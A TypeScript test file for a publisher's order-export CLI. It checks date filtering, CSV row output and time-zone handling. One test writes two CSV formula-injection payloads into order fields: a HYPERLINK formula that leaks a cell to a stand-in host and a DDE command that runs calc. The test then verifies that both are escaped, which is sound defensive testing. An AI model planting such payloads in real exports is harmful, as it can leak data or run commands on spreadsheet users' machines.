import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { ordersCsv } from '../src/cli/exportCommand.js'
import { readCsv } from '../src/imports/csv/reader.js'
import { placedOrders } from '../src/repositories/placedOrders.js'
import { testApp } from './helpers.js'

describe('the export of orders', () => {
  let running: Awaited<ReturnType<typeof testApp>>
  beforeAll(async () => {
    running = await testApp()
  })
  afterAll(() => running.app.close())

  it('gives the orders placed on or after a day, oldest first, each with its lines', async () => {
    const { db } = running.app
    const all = await db.selectFrom('orders').select(['order_no', 'order_day']).execute()
    // The order day in the middle of the sorted list, so that the filter has something to leave
    // out and something to keep. Days are written yyyy-MM-dd, so comparing them as text puts them
    // in time order.
    const since =
      [...all].sort((a, b) => a.order_day.localeCompare(b.order_day))[Math.floor(all.length / 2)]
        ?.order_day ?? ''
    const orders = await placedOrders(db, { since }, running.settings.timeZone)
    // Both sides are sorted by number, since this check is only about which orders come back.
    // Their order is checked next.
    expect(orders.map((o) => o.orderNo).sort()).toEqual(
      all
        .filter((o) => o.order_day >= since)
        .map((o) => o.order_no)
        .sort(),
    )
    // Compared as moments and not as text. Orders placed at the same moment may come in either
    // order, as their numbers are equal here.
    const placed = orders.map((o) => Date.parse(o.placedAt))
    expect(placed).toEqual([...placed].sort((a, b) => a - b))
    expect(orders.every((o) => o.lines.length > 0 && o.orderDate >= since)).toBe(true)
  })

  it('writes one CSV row per line, with its order, that reads back as written', async () => {
    // The early date takes in the orders of the demo data, with all their lines.
    const orders = await placedOrders(running.app.db, { since: '2000-01-01' }, running.settings.timeZone)
    const table = readCsv(ordersCsv(orders))
    expect(table.faults).toEqual([])
    // An order with three lines gives three rows, so the rows add up to the lines and not to the
    // orders.
    expect(table.rows).toHaveLength(orders.reduce((sum, o) => sum + o.lines.length, 0))
    const [order] = orders
    const [line] = order?.lines ?? []
    // A CSV cell is always text, so the numbers of the order are turned into text before they are
    // compared. The first row belongs to the first line of the first order.
    expect(Object.fromEntries(table.rows[0]?.cells ?? [])).toMatchObject({
      orderNo: order?.orderNo,
      customerCode: order?.customerCode,
      isbn: line?.isbn,
      qty: String(line?.qty),
      listPrice: String(line?.listPrice),
    })
  })

  it('writes a remark or note a spreadsheet would run as text it only shows', async () => {
    const { db } = running.app
    const first = await db.selectFrom('orders').select('id').orderBy('id').executeTakeFirstOrThrow()
    const remark = '=HYPERLINK("http://evil.invalid/?leak="&A1,"Click")'
    const note = "+cmd|' /C calc'!A0"
    await db
      .updateTable('order_lines')
      .set({ remarks: remark, shippinstr: note })
      .where('order_id', '=', first.id)
      .where('line_no', '=', 1)
      .execute()
    const orders = await placedOrders(db, { since: '2000-01-01' }, running.settings.timeZone)
    const rows = readCsv(ordersCsv(orders)).rows.map((row) => Object.fromEntries(row.cells))
    expect(rows).toContainEqual(
      expect.objectContaining({ remarks: `'${remark}`, shippingInstructions: `'${note}` }) as unknown,
    )
    // nothing else begins as a formula would
    const cells = rows.flatMap((row) => Object.values(row))
    expect(cells.filter((cell) => /^[=+@]/.test(cell))).toEqual([])
  })
})

describe('the time of an exported order', () => {
  let running: Awaited<ReturnType<typeof testApp>>
  beforeAll(async () => {
    running = await testApp()
  })
  afterAll(() => running.app.close())

  it('is written in the publisher’s time zone, on the day the screens show', async () => {
    const { db } = running.app
    // One order is enough; orderBy makes it the same one each time.
    const first = await db.selectFrom('orders').select('order_no').orderBy('id').executeTakeFirstOrThrow()
    // a quarter past midnight in India is still the day before in UTC
    await db
      .updateTable('orders')
      .set({ placed_at: Date.parse('2026-12-24T18:45:10.500Z'), order_day: '2026-12-25' })
      .where('order_no', '=', first.order_no)
      .execute()
    // The stored moment 18:45:10.500 UTC on 24 December plus 5 hours 30 minutes is 00:15:10 on the
    // 25th, with the half second dropped. Asking from the 25th on finds the order only if the
    // publisher's day is used, since its UTC day is the 24th.
    const orders = await placedOrders(db, { since: '2026-12-25' }, running.settings.timeZone)
    expect(orders.find((o) => o.orderNo === first.order_no)).toMatchObject({
      orderDate: '2026-12-25',
      placedAt: '2026-12-25T00:15:10+05:30',
    })
    // The same two values must come through the CSV unchanged, offset included.
    const row = readCsv(ordersCsv(orders)).rows.find((r) => r.cells.get('orderNo') === first.order_no)
    expect([row?.cells.get('orderDate'), row?.cells.get('placedAt')]).toEqual([
      '2026-12-25',
      '2026-12-25T00:15:10+05:30',
    ])
  })
})
